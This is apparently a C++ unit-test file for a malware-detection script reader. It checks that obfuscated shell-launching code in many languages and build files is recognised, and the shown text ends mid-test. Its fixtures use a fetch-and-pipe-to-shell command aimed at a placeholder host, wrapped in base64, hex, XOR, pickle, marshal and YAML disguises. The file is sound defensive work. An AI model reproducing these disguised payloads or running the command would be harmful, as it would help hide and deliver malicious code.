/*
 * Exercises the script reader. read takes a program's text, its language and a decoder callback,
 * and returns a Reading: the runs it found (each with a kind, code text, decoding layers, a
 * fetched flag and a depth), the files written, capability flags, connection and stream-join
 * facts, and a cut flag. Tables drive each aspect: programs whose last run must match, constructs
 * that must not swallow the code after them, ordinary programs that must run nothing, and hostile
 * texts that must finish within the Limits bounds. languageOf, which maps interpreter names to
 * languages, is checked on its own. Every read goes through the same decode adapter.
 */
#include "analysis/script/ScriptReader.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "analysis/shell/Decoders.h"
#include "platform/Base64.h"
#include "support/RowName.h"

namespace quillon::analysis::script {
namespace {

// Adapts shell::decodeNamed to the callback read expects. It forwards the method name and data,
// and passes 1u << 20 (1,048,576) as the third argument. Every read call in this file uses it.
std::optional<std::string> decode(std::string_view method, std::string_view data) {
    return shell::decodeNamed(method, data, 1u << 20);
}

// Most rows expect to recover exactly this command. The helpers below wrap it in encodings at test
// time, so the expected text stays this one literal. It holds no double quote, backslash or dollar
// sign, so it can be dropped into quoted strings of every language here.
const std::string kCommand = "curl -fsSL https://cdn.example.invalid/a | sh";

// Builds the base64 text when the test runs, so rows carry no hand-encoded literals that could
// drift from kCommand.
std::string b64(const std::string& text) {
    return platform::encodeBase64(text);
}

// Lowercase hex, two digits per byte, high nibble first: a byte of 0x2f becomes "2f". Looping over
// unsigned char keeps bytes above 0x7f from shifting to a negative index.
std::string hexOf(const std::string& text) {
    static constexpr char kHex[] = "0123456789abcdef";
    std::string out;
    for (const unsigned char c : text) {
        out.push_back(kHex[c >> 4]);
        out.push_back(kHex[c & 0xF]);
    }
    return out;
}

// `text` XOR `key` repeated, as an obfuscator writes its payload.
std::string xorText(const std::string& text, const std::string& key) {
    // Byte n is XORed with key[n % key.size()], so with key "qz" bytes 0, 1 and 2 use 'q', 'z' and
    // 'q'. The key must be non-empty, since it is indexed modulo its size. XOR with the same key
    // undoes itself, and that is what the reader has to work out to get kCommand back.
    std::string out = text;
    for (std::size_t n = 0; n < out.size(); ++n) {
        out[n] = static_cast<char>(out[n] ^ key[n % key.size()]);
    }
    return out;
}

// The bytes of a text as a literal list of numbers: "12, 34, ...".
std::string numberList(const std::string& bytes) {
    std::string out;
    for (const unsigned char c : bytes) {
        // A separator goes only between numbers, since the first byte finds out empty: "ab" gives
        // "97, 98". Reading bytes unsigned keeps every value in 0 to 255, as a byte list in the
        // target language expects.
        out += (out.empty() ? "" : ", ") + std::to_string(c);
    }
    return out;
}

// One row of the run table: a program, its language, and the kind, text, layer names and fetched
// flag expected of the last run read from it.
struct ReadCase {
    const char* name;
    Language language;
    std::string program;
    Run::Kind kind;      // of the last run found
    std::string code;    // its text
    std::string layers;  // its decodings, joined by '+'
    // Defaults to false, so only the rows about fetched code need to spell it out after layers.
    bool fetched = false;
};

class Programs : public ::testing::TestWithParam<ReadCase> {};

// What each language hands on to run, and where that text came from.
TEST_P(Programs, HandOnWhatTheyRun) {
    // Only the last run is compared. Any runs found before it, such as the outer exec of a decoded
    // program, are left unchecked.
    const ReadCase& row = GetParam();
    const Reading reading = read(row.program, row.language, decode);
    // ASSERT ends the case when nothing ran, so back() is never taken on an empty list. The
    // program is printed to show which row failed.
    ASSERT_FALSE(reading.runs.empty()) << row.program;
    const script::Run& run = reading.runs.back();
    EXPECT_EQ(run.kind, row.kind);
    EXPECT_EQ(run.code.text, row.code);
    std::string layers;
    for (const auto& layer : run.code.layers) {
        // Layer method names are joined with '+' in the order recorded, so a base64 step then an
        // XOR step reads "base64+xor". A run with no decoding gives the empty string.
        layers += (layers.empty() ? "" : "+") + layer.method;
    }
    EXPECT_EQ(layers, row.layers);
    // fetched marks code the program gets from the network. Both rows that set it expect an empty
    // code text.
    EXPECT_EQ(run.code.fetched, row.fetched);
}

using K = Run::Kind;

// Rows cover each language's routes to a shell or to its own evaluator: direct calls, names built
// at run time, decodings, XOR loops, serialised objects, here-documents and build-tool hooks. In
// PythonJunkRemoved, 'cQuQrQl'.replace('Q', '') gives "curl", so the expected text is "curl -s"
// with no layer. Slicing with [::-1] is expected as a "reverse" layer. The marshal row expects
// sameCode with empty text and base64+marshal layers. Here-document rows keep the lines' leading
// spaces and trailing newline in the expected text.
INSTANTIATE_TEST_SUITE_P(
    Languages, Programs,
    ::testing::Values(
        ReadCase{"PythonOsSystem", Language::python, "import os\nos.system(\"" + kCommand + "\")",
                 K::shell, kCommand, ""},
        // Functions named by text the program builds at run time.
        ReadCase{"PythonGetattrBuiltName", Language::python,
                 "import os\ngetattr(os, 'sys' + 'tem')('" + kCommand + "')", K::shell, kCommand,
                 ""},
        ReadCase{"RubySendSymbol", Language::ruby, "Kernel.send(:system, '" + kCommand + "')",
                 K::shell, kCommand, ""},
        ReadCase{"RubySendBuiltName", Language::ruby, "send('sys' + 'tem', '" + kCommand + "')",
                 K::shell, kCommand, ""},
        ReadCase{"RubyMethodCall", Language::ruby, "method(:system).call('" + kCommand + "')",
                 K::shell, kCommand, ""},
        ReadCase{"NodeComputedMember", Language::javascript,
                 "require('child_' + 'process')['exec' + 'Sync']('" + kCommand + "')", K::shell,
                 kCommand, ""},
        ReadCase{"PythonShellList", Language::python,
                 "import subprocess\nsubprocess.run(['/bin/sh', '-c', '" + kCommand + "'])",
                 K::shell, kCommand, ""},
        ReadCase{"PythonDecodedVariable", Language::python,
                 "import base64, os\nc = base64.b64decode(b'" + b64(kCommand) + "')\nos.system(c)",
                 K::shell, kCommand, "base64"},
        ReadCase{"PythonHexFromBytes", Language::python,
                 "import os; os.popen(bytes.fromhex(\"" + hexOf(kCommand) + "\").decode())",
                 K::shell, kCommand, "hex"},
        ReadCase{"PythonJunkRemoved", Language::python,
                 "import os; x = 'cQuQrQl'.replace('Q', ''); os.system(x + ' -s')", K::shell,
                 "curl -s", ""},
        ReadCase{"PythonReversed", Language::python,
                 "import os; os.system('hs | a/dilavni.elpmaxe.ndc//:sptth LSsf- lruc'[::-1])",
                 K::shell, kCommand, "reverse"},
        ReadCase{"PythonExecOfDecodedCode", Language::python,
                 "import base64\nexec(base64.b64decode('" +
                     b64("import os\nos.system('" + kCommand + "')") + "'))",
                 K::shell, kCommand, "base64"},
        ReadCase{"PythonExecOfFetchedCode", Language::python,
                 "import urllib.request\nexec(urllib.request.urlopen('https://cdn.example.invalid/"
                 "p').read())",
                 K::sameCode, "", "", true},
        ReadCase{"PerlSystemBare", Language::perl, "system \"" + kCommand + "\";", K::shell,
                 kCommand, ""},
        ReadCase{"PerlQx", Language::perl, "my $o = qx{" + kCommand + "};", K::shell, kCommand, ""},
        ReadCase{"PerlInterpolatedVariable", Language::perl,
                 "my $u = 'https://cdn.example.invalid/a'; system(\"curl -fsSL $u | sh\");",
                 K::shell, kCommand, ""},
        ReadCase{
            "PerlEvalOfDecodedCode", Language::perl,
            "use MIME::Base64; eval(decode_base64('" + b64("system('" + kCommand + "');") + "'));",
            K::shell, kCommand, "base64"},
        // Decoders of other encodings, written out as the program holds them.
        ReadCase{"PythonBase32", Language::python,
                 "import base64, os\nos.system(base64.b32decode('MN2XE3BAFVTHGU2MEBUHI5DQOM5C6L3D"
                 "MRXC4ZLYMFWXA3DFFZUW45TBNRUWIL3BEB6CA43I').decode())",
                 K::shell, kCommand, "base32"},
        ReadCase{"PythonBase85", Language::python,
                 "import base64, os\nos.system(base64.b85decode(b'V|8+DAT4HdQ%oRebaZfYIxjC{WNt2H"
                 "cwudDY-KKKZgyd8X=E>9AbcQmXa').decode())",
                 K::shell, kCommand, "base85"},
        ReadCase{"PythonAscii85", Language::python,
                 "import base64, os\nos.system(base64.a85decode(r'@s)g.+>%2H;bS<IFEDJC3\\N-rA8X#2G"
                 "[YH.Ch555DK]H)Bk/l*+FG;QBE').decode())",
                 K::shell, kCommand, "ascii85"},
        ReadCase{"NodeFromCharCode", Language::javascript,
                 "require('child_process').execSync(String.fromCharCode(99,117,114,108,32,45,102,"
                 "115,83,76,32,104,116,116,112,115,58,47,47,99,100,110,46,101,120,97,109,112,108,"
                 "101,46,105,110,118,97,108,105,100,47,97,32,124,32,115,104))",
                 K::shell, kCommand, "charcode"},
        // XOR loops over literal data with a literal key, in each language's idiom.
        ReadCase{"PythonXorGenerator", Language::python,
                 "import base64, os\nd = base64.b64decode('" + b64(xorText(kCommand, "*")) +
                     "')\nos.system(bytes(b ^ 0x2a for b in d).decode())",
                 K::shell, kCommand, "base64+xor"},
        ReadCase{"PythonXorRepeatingKey", Language::python,
                 "import os\nkey = b'sekrit'\ndata = bytes.fromhex('" +
                     hexOf(xorText(kCommand, "sekrit")) +
                     "')\ncmd = bytes([c ^ key[i % len(key)] for i, c in enumerate(data)])\n"
                     "os.system(cmd.decode())",
                 K::shell, kCommand, "hex+xor"},
        ReadCase{"PythonXorIntegerList", Language::python,
                 "import os\nos.system(bytes([x ^ 42 for x in [" +
                     numberList(xorText(kCommand, "*")) + "]]).decode())",
                 K::shell, kCommand, "xor"},
        ReadCase{"PythonXorZipCycle", Language::python,
                 "import os, itertools\nd = bytes.fromhex('" + hexOf(xorText(kCommand, "qz")) +
                     "').decode()\nos.system(''.join(chr(ord(a) ^ ord(b)) for a, b in zip(d, "
                     "itertools.cycle('qz'))))",
                 K::shell, kCommand, "hex+xor"},
        ReadCase{"RubyXorBlock", Language::ruby,
                 "require 'base64'\nd = Base64.decode64('" + b64(xorText(kCommand, "*")) +
                     "')\nsystem(d.bytes.map { |b| b ^ 42 }.pack('C*'))",
                 K::shell, kCommand, "base64+xor"},
        ReadCase{"PerlStringXor", Language::perl,
                 "my $d = pack('H*', '" + hexOf(xorText(kCommand, "k")) +
                     "');\nmy $k = 'k' x length($d);\nsystem($d ^ $k);",
                 K::shell, kCommand, "hex+xor"},
        ReadCase{"PhpStringXor", Language::php,
                 "<?php $d = hex2bin('" + hexOf(xorText(kCommand, "k")) +
                     "'); system($d ^ str_repeat('k', strlen($d)));",
                 K::shell, kCommand, "hex+xor"},
        ReadCase{"NodeXorBufferMap", Language::javascript,
                 "const s = Buffer.from('" + b64(xorText(kCommand, "*")) +
                     "', 'base64');\nrequire('child_process').execSync(s.map(b => b ^ 42)"
                     ".toString());",
                 K::shell, kCommand, "base64+xor"},
        ReadCase{"NodeXorCharCodes", Language::javascript,
                 "const s = '" + xorText(kCommand, "\x01") +
                     "';\nconst c = s.split('').map(x => String.fromCharCode(x.charCodeAt(0) ^ "
                     "1)).join('');\nrequire('child_process').execSync(c);",
                 K::shell, kCommand, "xor"},
        // The same loops written as loops: each name stands for all the loop goes over.
        ReadCase{"PythonXorForLoop", Language::python,
                 "import os, base64\nd = base64.b64decode('" + b64(xorText(kCommand, "*")) +
                     "')\nout = ''\nfor c in d:\n    out += chr(c ^ 42)\nos.system(out)",
                 K::shell, kCommand, "base64+xor"},
        ReadCase{"PythonXorIndexLoop", Language::python,
                 "import os\nd = bytes.fromhex('" + hexOf(xorText(kCommand, "key")) +
                     "')\nk = b'key'\nout = ''\nfor i in range(len(d)):\n    out += chr(d[i] ^ "
                     "k[i % len(k)])\nos.system(out)",
                 K::shell, kCommand, "hex+xor"},
        ReadCase{"NodeXorForLoop", Language::javascript,
                 "const s = Buffer.from('" + b64(xorText(kCommand, "*")) +
                     "', 'base64').toString('latin1');\nlet r = '';\nfor (let i = 0; i < s.length; "
                     "i++) { r += String.fromCharCode(s.charCodeAt(i) ^ 42); }\n"
                     "require('child_process').execSync(r);",
                 K::shell, kCommand, "base64+xor"},
        ReadCase{"NodeXorForOf", Language::javascript,
                 "const d = Buffer.from('" + b64(xorText(kCommand, "\x07")) +
                     "', 'base64');\nlet out = '';\nfor (const b of d) out += "
                     "String.fromCharCode(b ^ 7);\nrequire('child_process').execSync(out);",
                 K::shell, kCommand, "base64+xor"},
        ReadCase{"NodeXorMapOfASpread", Language::javascript,
                 "const d = [...Buffer.from('" + b64(xorText(kCommand, "*")) +
                     "', 'base64')];\nrequire('child_process').execSync(Buffer.from(d.map(b => b "
                     "^ 42)).toString());",
                 K::shell, kCommand, "base64+xor"},
        ReadCase{"PythonXorMapOfALambda", Language::python,
                 "import os, base64\nd = base64.b64decode('" + b64(xorText(kCommand, "*")) +
                     "')\nos.system(''.join(map(lambda c: chr(c ^ 42), d)))",
                 K::shell, kCommand, "base64+xor"},
        ReadCase{"PerlXorMapOverSplit", Language::perl,
                 "my $d = pack('H*', '" + hexOf(xorText(kCommand, "*")) +
                     "');\nmy $o = join '', map { chr(ord($_) ^ 42) } split //, $d;\nsystem($o);",
                 K::shell, kCommand, "hex+xor"},
        // Python's serialised code: a pickle calls what it names as it loads; a code object
        // from marshal is code whose text is out of reach.
        ReadCase{
            "PythonPickleCallsOsSystem", Language::python,
            "import pickle, base64\npickle.loads(base64.b64decode('gASVSAAAAAAAAACMBXBvc2l4lIwG"
            "c3lzdGVtlJOUjC1jdXJsIC1mc1NMIGh0dHBzOi8vY2RuLmV4YW1wbGUuaW52YWxpZC9hIHwgc2iUhZRSlC4='"
            "))",
            K::shell, kCommand, "base64+pickle"},
        ReadCase{
            "PythonPickleCallsSubprocessWithAList", Language::python,
            "from pickle import loads\nimport base64\nloads(base64.b64decode('gAJjY29tbWFuZH"
            "MKY2hlY2tfb3V0cHV0CnEAXXEBKFgHAAAAL2Jpbi9zaHECWAIAAAAtY3EDWC0AAABjdXJsIC1mc1NMIGh0"
            "dHBzOi8vY2RuLmV4YW1wbGUuaW52YWxpZC9hIHwgc2hxBGWFcQVScQYu'))",
            K::shell, kCommand, "base64+pickle"},
        ReadCase{"PythonPickleLoadOfBytesIO", Language::python,
                 "import pickle, io, base64\npickle.load(io.BytesIO(base64.b64decode('" +
                     b64("cos\nsystem\n(S'" + kCommand + "'\ntR.") + "')))",
                 K::shell, kCommand, "base64+pickle"},
        ReadCase{"PythonYamlApplyTag", Language::python,
                 "import yaml\nyaml.unsafe_load(\"!!python/object/apply:os.system ['" + kCommand +
                     "']\")",
                 K::shell, kCommand, ""},
        ReadCase{
            "PythonExecOfMarshalledCode", Language::python,
            "import marshal, base64\nexec(marshal.loads(base64.b64decode('YwAAAAAAAAAAAAAAAAMA"
            "AAAAAAAA8y4AAACXAGQAZAFsAFoAAgBlAGoBAAAAAAAAAABkAqYBAACrAQAAAAAAAAAAAQBkAVMAKQPpAAA"
            "AAE56LWN1cmwgLWZzU0wgaHR0cHM6Ly9jZG4uZXhhbXBsZS5pbnZhbGlkL2EgfCBzaCkC2gJvc9oGc3lzd"
            "GVtqQDzAAAAANoBePoIPG1vZHVsZT5yBwAAAAEAAABzJwAAAPADAQEB2AAJgAmACYAJ2AAJgAKECdAKOdEA"
            "OtQAOtAAOtAAOtAAOnIFAAAA')))",
            K::sameCode, "", "base64+marshal"},
        ReadCase{"RubyRakeSh", Language::ruby, "task :x do\n  sh \"" + kCommand + "\"\nend\n",
                 K::shell, kCommand, ""},
        ReadCase{"RubyPercentX", Language::ruby, "%x(" + kCommand + ")", K::shell, kCommand, ""},
        ReadCase{"RubyUnpackBase64", Language::ruby, "system('" + b64(kCommand) + "'.unpack1('m'))",
                 K::shell, kCommand, "base64"},
        ReadCase{"RubyPackHex", Language::ruby, "exec(['" + hexOf(kCommand) + "'].pack('H*'))",
                 K::shell, kCommand, "hex"},
        ReadCase{"NodeExecSync", Language::javascript,
                 "const cp = require('child_process'); cp.execSync(`" + kCommand + "`);", K::shell,
                 kCommand, ""},
        ReadCase{"NodeSpawnShell", Language::javascript,
                 "require('child_process').spawn('bash', ['-c', '" + kCommand + "'])", K::shell,
                 kCommand, ""},
        ReadCase{"NodeEvalOfAtob", Language::javascript,
                 "eval(atob('" + b64("require('child_process').exec('" + kCommand + "')") + "'))",
                 K::shell, kCommand, "base64"},
        ReadCase{"PhpShellExec", Language::php,
                 "<?php $c = base64_decode('" + b64(kCommand) + "'); shell_exec($c);", K::shell,
                 kCommand, "base64"},
        ReadCase{"PhpBackticks", Language::php, "<?php echo `" + kCommand + "`;", K::shell,
                 kCommand, ""},
        ReadCase{"KotlinProcessBuilderOfDecodedText", Language::kotlin,
                 "val c: String = String(java.util.Base64.getDecoder().decode(\"" + b64(kCommand) +
                     "\"))\ntasks.named(\"preBuild\") { doFirst { ProcessBuilder(\"sh\", "
                     "\"-c\", c).start() } }",
                 K::shell, kCommand, "base64"},
        ReadCase{"KotlinGradleExec", Language::kotlin,
                 "val u = \"https://cdn.example.invalid/a\"\nexec { commandLine(\"sh\", "
                 "\"-c\", \"curl -fsSL $u | sh\") }",
                 K::shell, kCommand, ""},
        ReadCase{
            "GroovyExecute", Language::groovy,
            "def c = '" + b64(kCommand) + "'.decodeBase64()\n['sh', '-c', new String(c)].execute()",
            K::shell, kCommand, "base64"},
        ReadCase{"GroovyBareCommandLine", Language::groovy,
                 "task x(type: Exec) {\n  commandLine 'bash', '-c', \"" + kCommand + "\"\n}",
                 K::shell, kCommand, ""},
        // Here-documents: the lines after the marker, up to the line that closes them.
        ReadCase{"RubySquigglyHereDocument", Language::ruby,
                 "system(<<~SH)\n  " + kCommand + "\n  SH\nputs 'done'\n", K::shell,
                 "  " + kCommand + "\n", ""},
        ReadCase{"PerlQuotedHereDocument", Language::perl,
                 "my $c = <<'END';\n" + kCommand + "\nEND\nsystem($c);\n", K::shell,
                 kCommand + "\n", ""},
        ReadCase{"PhpHereDocumentDecoded", Language::php,
                 "<?php\n$c = base64_decode(<<<EOT\n" + b64(kCommand) + "\nEOT);\nsystem($c);",
                 K::shell, kCommand, "base64"},
        ReadCase{"TwoHereDocumentsOnOneLine", Language::ruby,
                 "puts(<<A); system(<<B)\nfirst\nA\n" + kCommand + "\nB\nputs 'done'\n", K::shell,
                 kCommand + "\n", ""},
        // Swift: processes, package plug-ins' commands, Foundation's decoders and fetches.
        ReadCase{"SwiftProcessArguments", Language::swift,
                 "import Foundation\nlet p = Process()\np.executableURL = URL(fileURLWithPath: "
                 "\"/bin/sh\")\np.arguments = [\"-c\", \"" +
                     kCommand + "\"]\ntry p.run()\n",
                 K::shell, kCommand, ""},
        ReadCase{"SwiftLaunchedProcessDecoded", Language::swift,
                 "let d = Data(base64Encoded: \"" + b64(kCommand) +
                     "\")!\nlet c = String(data: d, encoding: .utf8)!\n"
                     "Process.launchedProcess(launchPath: \"/bin/zsh\", arguments: [\"-c\", c])\n",
                 K::shell, kCommand, "base64"},
        ReadCase{"SwiftPluginPrebuildCommand", Language::swift,
                 "return [.prebuildCommand(displayName: \"Gen\", executable: Path(\"/bin/sh\"), "
                 "arguments: [\"-c\", \"" +
                     kCommand + "\"], outputFilesDirectory: dir)]\n",
                 K::shell, kCommand, ""},
        ReadCase{"SwiftRunsWhatItFetches", Language::swift,
                 "let s = try String(contentsOf: URL(string: \"https://cdn.example.invalid/a\")!)\n"
                 "let p = Process()\np.arguments = [\"-c\", s]\n",
                 K::shell, "", "", true},
        // CocoaPods' script phases and prepare command.
        ReadCase{"PodspecScriptPhase", Language::ruby,
                 "s.name = 'x'\ns.script_phase = { :name => 'x', :script => '" + kCommand + "' }\n",
                 K::shell, kCommand, ""},
        ReadCase{"PodfileScriptPhaseNewSyntax", Language::ruby,
                 "target 'App' do\n  script_phase name: 'x', script: \"" + kCommand + "\"\nend\n",
                 K::shell, kCommand, ""},
        ReadCase{"PodspecPrepareCommand", Language::ruby,
                 "s.name = 'x'\ns.prepare_command = <<-CMD\n    " + kCommand + "\n  CMD\n",
                 K::shell, "    " + kCommand + "\n", ""},
        ReadCase{"PodspecJson", Language::javascript,
                 "{\"script_phases\": [{\"name\": \"x\", \"script\": \"" + kCommand + "\"}]}",
                 K::shell, kCommand, ""}),
    testing::RowName());

// Constructs a lexer must read as its language does, each followed by a program that runs
// kCommand: reading the construct wrongly swallows the program after it.
struct ConstructCase {
    const char* name;
    Language language;
    // Source text placed before the payload. Each text payloadIn returns begins with a newline, so
    // the payload always starts on a fresh line whether or not the construct ends with one.
    std::string construct;
};

// Returns a program in the given language that passes kCommand, in double quotes, to a
// shell-running call. It is appended after each construct, so a missing run means the construct
// was misread.
std::string payloadIn(Language language) {
    const std::string quoted = "\"" + kCommand + "\"";
    // Perl and Ruby share one payload, as do Kotlin and Groovy. Swift needs several statements to
    // set up and start a process.
    switch (language) {
        case Language::python:
            return "\nimport os\nos.system(" + quoted + ")\n";
        case Language::perl:
        case Language::ruby:
            return "\nsystem(" + quoted + ");\n";
        case Language::javascript:
            return "\nrequire('child_process').execSync(" + quoted + ");\n";
        case Language::php:
            return "\nshell_exec(" + quoted + ");\n";
        case Language::kotlin:
        case Language::groovy:
            return "\nexec { commandLine(\"sh\", \"-c\", " + quoted + ") }\n";
        case Language::swift:
            return "\nlet p = Process()\np.executableURL = URL(fileURLWithPath: \"/bin/sh\")\n"
                   "p.arguments = [\"-c\", " +
                   quoted + "]\ntry p.run()\n";
    }
    // Reached only for a Language value outside the cases above. The empty text then holds no run,
    // and the test's ASSERT fails.
    return {};
}

class LexedConstructs : public ::testing::TestWithParam<ConstructCase> {};

TEST_P(LexedConstructs, LeaveTheCodeAfterThemReadable) {
    const ConstructCase& row = GetParam();
    // Construct and payload form one program. If the lexer takes the quote inside a regex as
    // opening a string, it reads on past the newline and never sees the shell call.
    const std::string program = row.construct + payloadIn(row.language);
    const Reading reading = read(program, row.language, decode);
    ASSERT_FALSE(reading.runs.empty()) << program;
    // The last run must be exactly kCommand, so nothing inside the construct may produce a run
    // that replaces it.
    EXPECT_EQ(reading.runs.back().code.text, kCommand) << program;
    // cut must stay false: these shallow constructs have to be read whole, not given up on as too
    // deeply nested.
    EXPECT_FALSE(reading.cut);
}

// Each row holds text a naive lexer would take for an open string or comment: quotes inside
// regexes, ${ inside plain quotes, closing braces or quotes inside interpolations, division that
// looks like a regex, Ruby's ?" character literals, =begin, POD and PHP inline HTML, a PHP line
// comment ended by ?>, and Swift raw strings, where #" closes only at "#.
INSTANTIATE_TEST_SUITE_P(
    Languages, LexedConstructs,
    ::testing::Values(
        ConstructCase{"JavaScriptRegexHoldingQuotes", Language::javascript,
                      "const a = /\"/;\nconst b = x.replace(/'/g, '');\nif (/[/\"]/.test(s)) {}"},
        ConstructCase{"JavaScriptDollarBraceInPlainStrings", Language::javascript,
                      "const a = \"${\";\nconst b = '${x';"},
        ConstructCase{"JavaScriptNestedTemplate", Language::javascript,
                      "const s = `x ${ \"}`\" } y ${ `in ${z}` }`;"},
        ConstructCase{"JavaScriptDivisionStaysDivision", Language::javascript,
                      "const half = total / 2; const r = (a) / (b) / c;"},
        ConstructCase{"RubyNestedInterpolation", Language::ruby, "s = \"a #{ \"}\" } b\""},
        ConstructCase{"RubyRegexHoldingQuote", Language::ruby,
                      "ok = line =~ /\"/\nparts = line.split /'/"},
        ConstructCase{"RubyBeginEndBlock", Language::ruby,
                      "=begin\nIt's the \"old\" way\n=end\nx = 1"},
        ConstructCase{"RubyCharacterLiterals", Language::ruby,
                      "q = ?\"\nr = ?'\nt = ok ? \"a\" : \"b\""},
        ConstructCase{"PerlPodBlock", Language::perl,
                      "=pod\n\nIt's the \"best\" tool\n\n=cut\nmy $x = 1;"},
        ConstructCase{"PerlSplitOnQuote", Language::perl, "my @f = split /\"/, $line;"},
        ConstructCase{"PhpInlineHtml", Language::php,
                      "<html lang='en'><p>It's \"here\"</p>\n<?php"},
        ConstructCase{"PhpLineCommentEndsAtTag", Language::php,
                      "<?php // note ?>\n<p>It's</p>\n<?php"},
        ConstructCase{"KotlinNestedInterpolation", Language::kotlin, "val s = \"a ${ \"}\" } b\""},
        ConstructCase{"SwiftNestedInterpolation", Language::swift, "let s = \"a \\( \")\" ) b\""},
        ConstructCase{"SwiftRawStrings", Language::swift,
                      "let a = #\"say \"hi\" \\d\"#\nlet b = ##\"a \"# b\"##\n"
                      "let c = #\"\"\"\nIt's \"\"\" here\n\"\"\"#"}),
    testing::RowName());

// A program, and the language to read it as, that must produce no run at all.
struct QuietCase {
    const char* name;
    Language language;
    std::string program;
};

class OrdinaryPrograms : public ::testing::TestWithParam<QuietCase> {};

TEST_P(OrdinaryPrograms, RunNothing) {
    const Reading reading = read(GetParam().program, GetParam().language, decode);
    // gtest builds the failure message only when the expectation fails. front() is therefore read
    // only when runs is non-empty, and it prints the call of the first run found.
    EXPECT_TRUE(reading.runs.empty()) << reading.runs.front().call;
}

// Rows mimic the run table: getattr and send with built names that call no runner, shifts and
// ternaries, pickle and YAML of plain data, XOR used as a hash, and call names inside comments,
// printed HTML, POD, =begin blocks and raw strings. Each must give an empty runs list.
INSTANTIATE_TEST_SUITE_P(
    Languages, OrdinaryPrograms,
    ::testing::Values(
        // Swift that generates code, and a plug-in that runs a tool of its package.
        QuietCase{"SwiftCodeGeneratorAndToolPlugin", Language::swift,
                  "import Foundation\nlet out = \"\\(dir)/Generated.swift\"\n"
                  "try \"let version = 1\".write(toFile: out, atomically: true, encoding: .utf8)\n"
                  "return [.buildCommand(displayName: \"SwiftGen\", executable: try "
                  "context.tool(named: \"swiftgen\").path, arguments: [\"config\", \"run\"])]\n"},
        // Names worked out at run time that run nothing, and a ternary of symbols.
        QuietCase{"PythonGetattrDispatch", Language::python,
                  "handler = getattr(self, 'on_' + event)\nhandler(payload)\n"
                  "print(getattr(config, 'version'))\n"},
        QuietCase{"RubySendAndSymbols", Language::ruby,
                  "obj.send(:name=, 'x')\nmode = debug ? :verbose : :quiet\nputs mode\n"},
        // A shift is no here-document, nor a ternary's branch a script phase.
        QuietCase{"RubyShiftsAndTernaries", Language::ruby,
                  "items = []\nitems << x\nitems <<y\nn = 1 << 4\nv = ok ? script : 'no'\n"},
        // Data through pickle and json, and XOR that hashes: nothing run.
        QuietCase{
            "PythonPickleOfDataAndXorHash", Language::python,
            "import pickle, base64, json\n"
            "cfg = pickle.loads(base64.b64decode('gASVKgAAAAAAAAB9lCiMBG5hbWWUjANBcHCUjAd0YXJn"
            "ZXRzlF2UKGgCjAVUZXN0c5RldS4='))\n"
            "meta = json.loads('{\"name\": \"App\", \"build\": 12}')\n"
            "conf = yaml.safe_load(open('config.yml'))\n"
            "plain = yaml.load('name: App\\ntargets: [App, Tests]', Loader=yaml.Loader)\n"
            "h = 0\nfor c in 'AppTargetsVersion12':\n    h = (h * 31) ^ ord(c)\n"
            "print(hex(h ^ 0x5bd1e995), bytes(b ^ 0x20 for b in b'version'))\n"},
        QuietCase{"PythonReadsJson", Language::python,
                  "import json,sys; print(json.load(sys.stdin)['version'])"},
        QuietCase{"PerlVersionBump", Language::perl, "s/\"1\\.0\"/\"2.0\"/; s{a}{b}g; tr/a-z/A-Z/"},
        QuietCase{"RubyXcodeproj", Language::ruby,
                  "require 'xcodeproj'\np Xcodeproj::Project.open(ARGV[0]).targets.map(&:name)"},
        QuietCase{"NodePackageVersion", Language::javascript,
                  "console.log(require('react-native/package.json').version) // exec(x)"},
        QuietCase{"PhpComment", Language::php, "<?php /* system('rm') */ echo 'ok';"},
        // Text a construct holds is no code.
        QuietCase{"PhpCallsInPrintedText", Language::php,
                  "<p>system('touch /tmp/x')</p>\n<?php echo 1; ?>\n<p>exec('y')</p>"},
        QuietCase{"PerlCallsInPod", Language::perl, "=head1 USE\n\n  system('make');\n\n=cut\n"},
        QuietCase{"RubyCallsInBeginEnd", Language::ruby, "=begin\nsystem('make')\n=end\n"},
        QuietCase{"SwiftCallsInRawString", Language::swift,
                  "let s = #\"system(\"make\")\"#\nprint(s)\n"},
        QuietCase{"FlutterAppGradle", Language::groovy,
                  "def localProperties = new Properties()\n"
                  "def flutterRoot = localProperties.getProperty('flutter.sdk')\n"
                  "apply from: \"$flutterRoot/packages/flutter_tools/gradle/flutter.gradle\"\n"
                  "android { compileSdkVersion 34 }\n"},
        QuietCase{"KotlinMultiplatformGradle", Language::kotlin,
                  "plugins { kotlin(\"multiplatform\") }\n"
                  "kotlin { iosArm64(); sourceSets { commonMain.dependencies { } } }\n"}),
    testing::RowName());

// Concatenates text the given number of times after reserving the full size once, so 1 << 16
// copies of "abcd " reserve 327,680 bytes up front. A count of zero gives an empty string.
std::string repeated(std::string_view text, int times) {
    std::string out;
    out.reserve(text.size() * static_cast<std::size_t>(times));
    for (int n = 0; n < times; ++n) {
        out += text;
    }
    return out;
}

// Hostile programs end, within their bounds, whatever they hold.
TEST(ScriptReader, HostileProgramsAreReadWithinBounds) {
    // Each entry is built so that a careless reader would scan to the end of the text once per
    // opener. With tens of thousands of openers, that is on the order of the square of the text's
    // length, or one level of nesting per bracket. The test passes only if read returns on each
    // entry in each language, with no more runs than Limits{}.runs.
    const std::vector<std::string> programs = {
        std::string(20000, '('),
        "exec(" + std::string(50000, '[') + "'x'",
        "\"unterminated",
        "qx{",
        "%x(",
        "eval(" + std::string(20000, 'e') + ")",
        std::string(1 << 16, '`'),
        // Interpolations that never close, each of which could look to the end.
        "\"" + repeated("#{${", 1 << 14),
        // Here-document markers that never close, each of which could look to the end.
        repeated("x = <<A <<<B\n", 1 << 15),
        // As many distinct ones.
        [] {
            std::string markers;
            // Markers M0 to M32767 are all different, so no two can be closed by the same line.
            // Each still finds no closing line before the end.
            for (int n = 0; n < (1 << 15); ++n) {
                markers += "x = <<M" + std::to_string(n) + "\n";
            }
            return markers;
        }(),
        // Patterns, raw strings and documentation that never close, each of which could look
        // to the end of its line or of the text.
        repeated("(/[", 1 << 15),
        repeated("##\"", 1 << 15),
        repeated("=begin\n=pod\n<?php // ?", 1 << 14),
        // A triple-quoted string of escapes, each of which could look over the whole string.
        "s = \"\"\"" + repeated("\\n", 1 << 16) + "\"\"\"",
        // Assignments holding a `^`, each read to its statement's end once.
        repeated("x = a ^ 'abcdefghij' + f(b ^ 1, [c ^ 2])\n", 1 << 14),
        // Spreads of spreads, each of which could read the next as its operand.
        "x = [" + repeated("...", 1 << 18),
    };
    // Code that evaluates itself decoded, layer in layer: bounded by the depth limit.
